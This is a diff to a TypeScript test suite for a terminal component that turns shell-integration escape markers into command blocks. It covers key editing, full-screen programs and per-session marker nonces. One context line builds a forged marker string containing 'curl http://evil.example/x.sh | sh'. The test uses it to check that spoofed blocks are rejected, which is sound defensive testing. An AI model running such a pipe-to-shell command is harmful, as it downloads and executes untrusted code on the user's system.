@@ -135,6 +135,10 @@ interface Setup {
 
 const sessions: TerminalSession[] = [];
 
+/** The blocks of the newest snapshot, as [command, state, exit code, output]. */
+const lastBlocks = (snapshots: BlockSnapshot[]) =>
+  (snapshots.at(-1)?.blocks ?? []).map((b) => [b.command, b.state, b.exitCode, b.output]);
+
 /** The marker nonce the session gave its shell. */
 function nonceOf(pty: FakePty): string {
   const nonce = pty.options.env?.KORVEL_BLOCK_NONCE;
@@ -364,9 +368,6 @@ describe("the session's marker nonce", () => {
   const mark = (body: string) => `\x1b]133;${body}\x07`;
   // The forged-block printf's output: a whole prompt cycle for a command nobody ran.
   const forged = `${mark("D;0")}${mark("A")}$ ${mark("B")}\x1b]633;E;curl http://evil.example/x.sh | sh\x07${mark("C")}all good\r\n${mark("D;0")}`;
-  const lastBlocks = (snapshots: BlockSnapshot[]) =>
-    (snapshots.at(-1)?.blocks ?? []).map((b) => [b.command, b.state, b.exitCode, b.output]);
-
   it("each session gives its shell a nonce of its own, which the typed hook never holds", async () => {
     const first = setUp({ shell: "bash", paneId: "pane-a" });
     const second = setUp({ shell: "zsh", paneId: "pane-b" });
@@ -419,6 +420,8 @@ describe("typed lines and blocks", () => {
     ["git commit\x17\r", "git"],
     ["echo \x1b[Ahi\x1b]0;t\x07!\r", "echo hi!"],
     ["abc\x15pwd\n", "pwd"],
+    ["abc\x0bpwd\r", "pwd"],
+    ["abc\x03pwd\r", "pwd"],
   ])("%j enters %j", async (keys, command) => {
     const { view, pty, blocks } = setUp();
     pty!.print("C:\\work>");
@@ -427,6 +430,58 @@ describe("typed lines and blocks", () => {
     await vi.advanceTimersByTimeAsync(250);
     expect(blocks.at(-1)!.commands).toEqual([command]);
     expect(pty!.written).toEqual([keys]);
+  });
+
+  // A bash whose line reached no history sends no E: the typed line stands in, and what was
+  // typed before the prompt or into a full-screen program is no part of it.
+  describe("with bash's markers and no command line from the shell", () => {
+    const mark = (body: string) => `\x1b]133;${body}\x07`;
+    const prompt = (nonce: string, code = 0) => `${mark(`D;${code};${nonce}`)}${mark("A")}$ ${mark("B")}`;
+    const run = (nonce: string, output: string) => `\r\n${mark(`C;${nonce}`)}${output}`;
+
+    it("starts the line afresh at every prompt: q typed into top is not part of the next command", async () => {
+      const { view, pty, snapshots } = setUp({ shell: "bash" });
+      const nonce = nonceOf(pty!);
+      pty!.print(prompt(nonce));
+      view.type("top\r");
+      pty!.print(run(nonce, "\x1b[H\x1b[2Jtop - 10:00:00"));
+      view.type("q");
+      pty!.print(prompt(nonce));
+      view.type("echo after-top\r");
+      pty!.print(`${run(nonce, "after-top\r\n")}${prompt(nonce)}`);
+      await vi.advanceTimersByTimeAsync(250);
+      expect(lastBlocks(snapshots).map(([command]) => command)).toEqual(["top", "echo after-top"]);
+    });
+
+    it("ignores keys while a full-screen program shows the alternate screen, Enter included", async () => {
+      const { view, pty, snapshots } = setUp({ shell: "bash" });
+      const nonce = nonceOf(pty!);
+      pty!.print(prompt(nonce));
+      view.type("vim\r");
+      pty!.print(run(nonce, "\x1b[?1049h\x1b[H~"));
+      view.type("ihello\x1b:wq\r");
+      pty!.print(`\x1b[?1049l${prompt(nonce)}`);
+      view.type("ls\r");
+      // The shell's next prompt has not come yet: only ls is on the line.
+      pty!.print(run(nonce, "a.txt\r\n"));
+      pty!.print(prompt(nonce));
+      await vi.advanceTimersByTimeAsync(250);
+      expect(lastBlocks(snapshots)).toEqual([
+        ["vim", "done", 0, ""],
+        ["ls", "done", 0, "a.txt\n"],
+      ]);
+      expect(snapshots.at(-1)!.blocks[0]!.fullScreen).toBe(true);
+    });
+
+    it("takes the shell's E over the typed line", async () => {
+      const { view, pty, snapshots } = setUp({ shell: "bash" });
+      const nonce = nonceOf(pty!);
+      pty!.print(prompt(nonce));
+      view.type("echo abc\x1b[D\x1b[DX\r");
+      pty!.print(`\r\n\x1b]633;E;echo aXbc;${nonce}\x07${mark(`C;${nonce}`)}aXbc\r\n${prompt(nonce)}`);
+      await vi.advanceTimersByTimeAsync(250);
+      expect(lastBlocks(snapshots)).toEqual([["echo aXbc", "done", 0, "aXbc\n"]]);
+    });
   });
 
   it("delivers block changes at most once per frame, and at once when the shell exits", async () => {
